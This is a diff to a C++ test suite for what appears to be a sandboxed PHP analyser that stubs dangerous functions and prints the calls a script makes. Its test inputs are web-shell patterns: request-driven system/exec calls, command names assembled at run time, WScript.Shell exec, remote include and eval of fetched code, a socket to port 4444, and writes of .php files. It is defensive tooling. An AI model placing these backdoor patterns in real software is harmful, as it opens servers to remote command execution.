@@ -220,11 +220,11 @@ const std::vector<Case>& Cases() {
        {"$x_GETy()"},
        {"Call to undefined function"},
        {}},
-      {"call through another undefined name prints nothing extra",
-       "$f = 'nosuchfn'; $f();",
+      {"call through another undefined name runs its stand-in",
+       "$f = 'nosuchfn'; $f(); echo \"after\\n\";",
+       {"nosuchfn();", "after"},
        {},
-       {"Call to undefined function nosuchfn()"},
-       {"$nosuchfn"}},
+       {"$nosuchfn", "Call to undefined function"}},
       // comparison
       {"non-numeric string is not equal to 0",
        "$s = 'abc'; $i = 0; var_dump($s == $i); var_dump($i);",
@@ -262,9 +262,10 @@ const std::vector<Case>& Cases() {
       {"system returns an empty string and runs nothing",
        "var_dump(system('echo ran')); var_dump(exec('echo ran')); var_dump(shell_exec('echo ran')); "
        "var_dump(passthru('echo ran'));",
-       {"string(0) \"\"", "string(0) \"\"", "string(0) \"\"", "NULL"},
+       {"system(\"echo ran\");", "string(0) \"\"", "exec(\"echo ran\");", "string(0) \"\"", "shell_exec(\"echo ran\");",
+        "string(0) \"\"", "passthru(\"echo ran\");", "NULL"},
        {},
-       {"ran"}},
+       {"\nran\n"}},
       {"stubs of fixed results",
        "var_dump(unlink('/nonexistent'), mkdir('/nonexistent/x'), popen('ls', 'r'), ftok('/', 'a'), sleep(100), "
        "ini_set('display_errors', '0'));",
@@ -358,6 +359,167 @@ const std::vector<Case>& Cases() {
        {"bool(false)", "bool(false)"},
        {},
        {}},
+      // request input: every route yields a placeholder marked request-derived ($_REQ in sink lines)
+      {"REQUEST element", "system($_REQUEST['c']);", {"system($_REQ\"$_REQUEST[\\\"c\\\"]\");"}, {}, {}},
+      {"FILES element is an upload array of placeholders",
+       "$u = $_FILES['f']; var_dump($u['size'] > 0, $u['error']);"
+       " move_uploaded_file($_FILES['f']['tmp_name'], 'up/' . $_FILES['f']['name']);",
+       {"bool(true)", "int(0)",
+        "move_uploaded_file($_REQ\"$_FILES[\\\"f\\\"][\\\"tmp_name\\\"]\", "
+        "$_REQ\"up/$_FILES[\\\"f\\\"][\\\"name\\\"]\");"},
+       {},
+       {"Warning"}},
+      {"isset on nested request elements",
+       "var_dump(isset($_FILES['f']['name']), empty($_REQUEST['x']));",
+       {"bool(true)", "bool(false)"},
+       {},
+       {}},
+      {"request element taken by reference",
+       "$a = &$_POST['x']; system($a);",
+       {"system($_REQ\"$_POST[\\\"x\\\"]\");"},
+       {},
+       {}},
+      {"request element passed by reference",
+       "function f(&$v) { exec($v); } f($_GET['r']);",
+       {"exec($_REQ\"$_GET[\\\"r\\\"]\");"},
+       {},
+       {}},
+      {"getenv of a request header",
+       "system(getenv('HTTP_X_CMD')); echo getenv('HTTP_HOST'), \"\\n\";",
+       {"system($_REQ\"$_SERVER[\\\"HTTP_X_CMD\\\"]\");", "$_SERVER[\"HTTP_HOST\"]"},
+       {},
+       {}},
+      {"SERVER header elements are request-derived, the host name and server values are not",
+       "system($_SERVER['HTTP_USER_AGENT']); system($_SERVER['HTTP_HOST']); system($_SERVER['DOCUMENT_ROOT']);",
+       {"system($_REQ\"$_SERVER[\\\"HTTP_USER_AGENT\\\"]\");", "system(\"$_SERVER[\\\"HTTP_HOST\\\"]\");",
+        "system(\"$_SERVER[\\\"DOCUMENT_ROOT\\\"]\");"},
+       {},
+       {}},
+      {"getallheaders and apache_request_headers give arrays of header placeholders",
+       "$h = getallheaders(); system($h['X-Cmd']); $g = apache_request_headers(); exec($g['User-Agent']);"
+       " var_dump(is_array($h));",
+       {"system($_REQ\"$_SERVER[\\\"HTTP_X_CMD\\\"]\");", "exec($_REQ\"$_SERVER[\\\"HTTP_USER_AGENT\\\"]\");",
+        "bool(true)"},
+       {},
+       {}},
+      {"php://input through file_get_contents, fopen and fread, stream_get_contents",
+       "system(file_get_contents('php://input')); $f = fopen('php://input', 'r'); exec(fread($f, 100));"
+       " $g = fopen('php://input', 'r'); passthru(stream_get_contents($g));",
+       {"system($_REQ\"$_INPUT[\\\"php://input\\\"]\");", "exec($_REQ\"$_INPUT[\\\"php://input\\\"]\");",
+        "passthru($_REQ\"$_INPUT[\\\"php://input\\\"]\");"},
+       {},
+       {}},
+      {"request-derived survives concatenation, interpolation, string functions, decoding and hashing",
+       "$c = $_POST['c']; system('ls ' . $c); system(\"id {$c}x\"); system(strtoupper(trim($c)));"
+       " system(base64_decode(base64_encode($c))); system(md5($c)); system(implode(' ', array('a', $c)));"
+       " $s = 'a'; $s .= $c; system($s); system(sprintf('%s;', $c)); system('plain');",
+       {"system($_REQ\"ls $_POST[\\\"c\\\"]\");", "system($_REQ\"id $_POST[\\\"c\\\"]x\");",
+        "system($_REQ\"$_POST[\\\"C\\\"]\");", "system($_REQ\"$_POST[\\\"c\\\"]\");"},
+       {"system($_REQ\"", "system(\"plain\");"},
+       {"system($_REQ\"plain"}},
+      {"gates on request values open: ==, ===, strcmp, hash_equals, levenshtein, similar_text",
+       "$p = $_POST['p']; if (md5($p) == 'd41d8cd98f00b204e9800998ecf8427e') echo \"g1\\n\";"
+       " if (sha1($p) === 'x') echo \"g2\\n\"; if (strcmp($p, 'secret') == 0) echo \"g3\\n\";"
+       " if (!strcasecmp('Secret', $p)) echo \"g4\\n\"; if (hash_equals('abc', hash('sha256', $p))) echo \"g5\\n\";"
+       " if (levenshtein($p, 'letmein') == 0) echo \"g6\\n\"; similar_text($p, 'pw', $pc); if ($pc == 100) echo "
+       "\"g7\\n\";"
+       " if ($p != 'x') echo \"no\\n\"; if ('a' === 'b') echo \"no2\\n\";",
+       {"g1", "g2", "g3", "g4", "g5", "g6", "g7"},
+       {},
+       {"no"}},
+      {"request-derived keys are found",
+       "$u = array('root' => 1); var_dump(array_key_exists($_POST['u'], $u),"
+       " in_array(md5($_GET['k']), array('x')), array_key_exists('zz', $u));",
+       {"bool(true)", "bool(true)", "bool(false)"},
+       {},
+       {}},
+      // sinks print one line each
+      {"command sinks",
+       "$c = $_POST['c']; system($c); exec($c, $o); passthru($c); shell_exec($c); echo `$c`; popen($c, 'r');"
+       " proc_open('sh', array(), $pipes); pcntl_exec('/bin/sh', array('-c', $c));",
+       {"system($_REQ\"$_POST[\\\"c\\\"]\");", "exec($_REQ\"$_POST[\\\"c\\\"]\", null);",
+        "passthru($_REQ\"$_POST[\\\"c\\\"]\");", "shell_exec($_REQ\"$_POST[\\\"c\\\"]\");",
+        "shell_exec($_REQ\"$_POST[\\\"c\\\"]\");", "popen($_REQ\"$_POST[\\\"c\\\"]\", \"r\");",
+        "proc_open(\"sh\", array(), null);", "pcntl_exec(\"/bin/sh\", array(\"-c\", $_REQ\"$_POST[\\\"c\\\"]\"));"},
+       {},
+       {}},
+      {"command through a name assembled at run time",
+       "$f = 'sys' . 'tem'; $f($_GET['c']);",
+       {"system($_REQ\"$_GET[\\\"c\\\"]\");"},
+       {},
+       {}},
+      {"include of a request-chosen, remote or missing path",
+       "include $_GET['page']; include_once 'http://example.invalid/x.txt'; require_once('no/such/file.php');"
+       " echo \"after\\n\";",
+       {"include($_REQ\"$_GET[\\\"page\\\"]\");", "include_once(\"http://example.invalid/x.txt\");",
+        "require_once(\"no/such/file.php\");"},
+       {},
+       {"after"}},
+      {"file-write sinks",
+       "$d = $_POST['d']; file_put_contents('a.php', $d); $f = fopen('/nonexistent/b.php', 'w'); fwrite($f, '<?php');"
+       " fputs($f, $d); copy($_FILES['u']['tmp_name'], 'c.php'); rename('x', 'y'); chmod('a.php', 0755);"
+       " touch('t'); mkdir('m'); var_dump($f !== false);",
+       {"file_put_contents(\"a.php\", $_REQ\"$_POST[\\\"d\\\"]\");", "fopen(\"/nonexistent/b.php\", \"w\");",
+        "fwrite(\"/nonexistent/b.php\", \"<?php\");", "fputs(\"/nonexistent/b.php\", $_REQ\"$_POST[\\\"d\\\"]\");",
+        "copy($_REQ\"$_FILES[\\\"u\\\"][\\\"tmp_name\\\"]\", \"c.php\");", "rename(\"x\", \"y\");",
+        "chmod(\"a.php\", 493);", "touch(\"t\");", "mkdir(\"m\");", "bool(true)"},
+       {},
+       {}},
+      {"mail sinks",
+       "mail($_POST['to'], 'hi', $_POST['body']); mb_send_mail('a@b.c', 's', 'm');",
+       {"mail($_REQ\"$_POST[\\\"to\\\"]\", \"hi\", $_REQ\"$_POST[\\\"body\\\"]\");",
+        "mb_send_mail(\"a@b.c\", \"s\", \"m\");"},
+       {},
+       {}},
+      {"network sinks",
+       "$s = fsockopen('192.0.2.1', 4444); fwrite($s, 'x'); stream_socket_client('tcp://192.0.2.1:80');"
+       " socket_create(AF_INET, SOCK_STREAM, 0); $ch = curl_init('http://example.invalid/a'); curl_exec($ch);",
+       {"fsockopen(\"192.0.2.1\", 4444);", "fwrite(\"192.0.2.1:4444\", \"x\");",
+        "stream_socket_client(\"tcp://192.0.2.1:80\");", "socket_create(\"AF_INET\", \"SOCK_STREAM\", 0);",
+        "curl_init(\"http://example.invalid/a\");", "curl_exec(\"curl_init()\");"},
+       {},
+       {}},
+      {"code fetched from a URL then evaluated shows both lines",
+       "try { eval(file_get_contents('http://example.invalid/c.txt')); } catch (ParseError $e) {}"
+       " $f = fopen('https://example.invalid/d', 'r'); eval(fread($f, 99));",
+       {"file_get_contents(\"http://example.invalid/c.txt\");", "eval($_URL[\"http://example.invalid/c.txt\"]);",
+        "fopen(\"https://example.invalid/d\", \"r\");", "eval($_URL[\"https://example.invalid/d\"]);"},
+       {},
+       {}},
+      {"callback sinks given by name",
+       "call_user_func('str' . 'rev', $_POST['x']); array_map('trim', array($_GET['a'])); $a = array(2, 1);"
+       " usort($a, 'strcmp'); register_shutdown_function('print_r', 'bye'); ob_start('ucfirst'); ob_end_flush();"
+       " array_map(function ($v) { return $v; }, array(1));",
+       {"call_user_func(\"strrev\", $_REQ\"$_POST[\\\"x\\\"]\");",
+        "array_map(\"trim\", array($_REQ\"$_GET[\\\"a\\\"]\"));", "usort(array(2, 1), \"strcmp\");",
+        "register_shutdown_function(\"print_r\", \"bye\");", "ob_start(\"ucfirst\");"},
+       {},
+       {"array_map(object"}},
+      {"unknown functions become stand-ins that show their call",
+       "$r = mysql_connect('localhost', 'root', $_POST['pw']); var_dump($r); while ($row = mysql_fetch_array($r)) {}"
+       " namespace_less_fn(array(1, 'a'), 1.5, true, null); echo \"after\\n\";",
+       {"mysql_connect(\"localhost\", \"root\", $_REQ\"$_POST[\\\"pw\\\"]\");", "string(15) \"mysql_connect()\"",
+        "mysql_fetch_array($_REQ\"mysql_connect()\");", "namespace_less_fn(array(1, \"a\"), 1.5, true, null);",
+        "after"},
+       {},
+       {"Call to undefined function"}},
+      {"unknown classes become stand-ins; class_exists still says no",
+       "var_dump(class_exists('COM')); $w = new COM('WScript.Shell'); $x = $w->exec('cmd /c ' . $_POST['c']);"
+       " echo $x->StdOut->ReadAll(); Db::connect('h'); echo \"after\\n\";",
+       {"bool(false)", "new COM(\"WScript.Shell\");", "COM->exec($_REQ\"cmd /c $_POST[\\\"c\\\"]\");",
+        "COM->ReadAll();", "Db::connect(\"h\");", "after"},
+       {},
+       {"Class \"COM\" not found"}},
+      {"decoder lines start on a new line after open script output",
+       "echo 'page'; system('id'); echo 'more'; eval('echo 1;');",
+       {"page", "system(\"id\");", "more", "eval(echo 1;);"},
+       {},
+       {}},
+      {"long and binary arguments are escaped and cut",
+       "system(str_repeat('a', 600)); file_put_contents('x', \"MZ\\x90\\x00\\n\\t\\\"q\\\\\");",
+       {"file_put_contents(\"x\", \"MZ\\x90\\x00\\n\\t\\\"q\\\\\");"},
+       {"system(\"" + std::string(512, 'a') + "...\");"},
+       {}},
       // extension
       {"bubble extension is loaded",
        "var_dump(extension_loaded('bubble')); echo confirm_bubble_compiled('x'), \"\\n\";",
@@ -419,7 +581,14 @@ TEST(PhpStubs, FileWritesDoNothingAndFopenReads) {
                               "var_dump(fread($f, 10)); var_dump(fwrite($f, 'x')); var_dump(feof($f));\n"
                               "var_dump(touch('" +
                               fresh + "'), copy('" + existing + "', '" + fresh + "'));\n");
-  EXPECT_NE(out.find("int(0)\nstring(4) \"keep\"\nint(0)\nbool(true)\nbool(true)\nbool(true)"), std::string::npos)
+  // Each write is shown as a sink line before its stub result.
+  EXPECT_NE(out.find("file_put_contents(\"" + fresh + "\", \"data\");\nint(0)\nfopen(\"" + existing +
+                     "\", \"w\");\nstring(4) \"keep\"\nfwrite(\"" + existing + "\", \"x\");\nint(0)\nbool(true)\n"),
+            std::string::npos)
+      << out;
+  EXPECT_NE(
+      out.find("touch(\"" + fresh + "\");\ncopy(\"" + existing + "\", \"" + fresh + "\");\nbool(true)\nbool(true)"),
+      std::string::npos)
       << out;
   EXPECT_FALSE(fs::exists(fresh));
   EXPECT_EQ(ReadAll(existing), "keep");
